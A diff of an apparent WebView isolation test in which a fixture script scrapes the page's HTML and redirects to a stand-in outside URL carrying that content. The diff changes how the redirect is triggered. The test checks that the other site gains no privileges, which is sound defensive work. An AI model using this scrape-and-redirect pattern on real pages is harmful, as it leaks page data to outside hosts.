@@ -20,11 +20,11 @@ test('the site that a document turns to has no say, whatever it has learnt from 
   const html = `<script>
     ReactNativeWebView.postMessage('token');
     const words = document.documentElement.outerHTML.match(/[^"'\`]+/g);
-    onload = () => setTimeout(() => { location = '${stranger.url}/#' + encodeURIComponent(JSON.stringify(words)); });
+    turn = () => { location = '${stranger.url}/#' + encodeURIComponent(JSON.stringify(words)); };
   </script>`;
   await show({
     source: { html, baseUrl: 'https://kafe.example/' },
-    injectedJavaScript: 'ReactNativeWebView.postMessage("injected")',
+    injectedJavaScript: 'ReactNativeWebView.postMessage("injected"); turn()',
   });
   // Of the other site the view knows only that it has loaded.
   const told = [
